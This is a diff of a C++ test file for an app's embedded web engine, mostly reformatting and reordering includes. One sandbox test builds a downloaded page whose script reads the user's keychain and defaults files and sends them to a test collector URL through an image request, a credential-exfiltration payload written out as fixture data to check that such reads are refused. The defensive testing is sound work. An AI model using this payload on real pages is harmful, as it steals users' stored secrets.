@@ -17,8 +17,8 @@
 
 #include "VirtualDisplay.h"
 #include "platform/core/Recorder.h"
-#include "platform/core/Settings.h"
 #include "platform/core/Sandbox.h"
+#include "platform/core/Settings.h"
 #include "platform/net/Url.h"
 #include "platform/services/Keychain.h"
 #include "platform/ui/LiveWebEngine.h"
@@ -336,14 +336,12 @@ TEST_F(LiveWeb, APageReadsTheFilesOfItsOwnTrustOnly) {
     const std::string readScript =
         "function read(url) { var x = new XMLHttpRequest(); try { x.open('GET', url, false); x.send(); } "
         "catch (e) {} return x.responseText ? 'read ' + x.responseText : 'refused'; }";
-    const std::string downloaded =
-        put(downloads / "page/offer.html",
-            "<script>" + readScript + "new Image().src = '" + collector.url("/collect") +
-                "?keychain=' + encodeURIComponent(read('" + keychain + "')) + '&defaults=' + "
-                "encodeURIComponent(read('" + defaults + "'));</script>");
-    const std::string chapter =
-        put(downloads / "book/OEBPS/Text/one.xhtml",
-            "<html xmlns='http://www.w3.org/1999/xhtml'><body><p>chapter</p></body></html>");
+    const std::string sendOut = "new Image().src = '" + collector.url("/collect") +
+                                "?keychain=' + encodeURIComponent(read('" + keychain +
+                                "')) + '&defaults=' + encodeURIComponent(read('" + defaults + "'));";
+    const std::string downloaded = put(downloads / "page/offer.html", "<script>" + readScript + sendOut + "</script>");
+    const std::string chapter = put(downloads / "book/OEBPS/Text/one.xhtml",
+                                    "<html xmlns='http://www.w3.org/1999/xhtml'><body><p>chapter</p></body></html>");
 
     struct Case {
         std::string page;
@@ -376,8 +374,9 @@ TEST_F(LiveWeb, APageReadsTheFilesOfItsOwnTrustOnly) {
 // another page of the app loads that page.
 TEST_F(LiveWeb, AQueryOrAFragmentLeavesTheFileTheAddressNames) {
     writeFile(scratch.bundle() / "www/data.txt", "pages");
-    std::string first = writePage("www/index.html", "<a id='part' href='index2.html#part'>part</a>"
-                                                    "<a id='query' href='index2.html?from=index'>query</a>");
+    std::string first = writePage("www/index.html",
+                                  "<a id='part' href='index2.html#part'>part</a>"
+                                  "<a id='query' href='index2.html?from=index'>query</a>");
     std::string second = writePage("www/index2.html", "<p id='part'>second</p>");
     for (const char* link : {"part", "query"}) {
         SCOPED_TRACE(link);
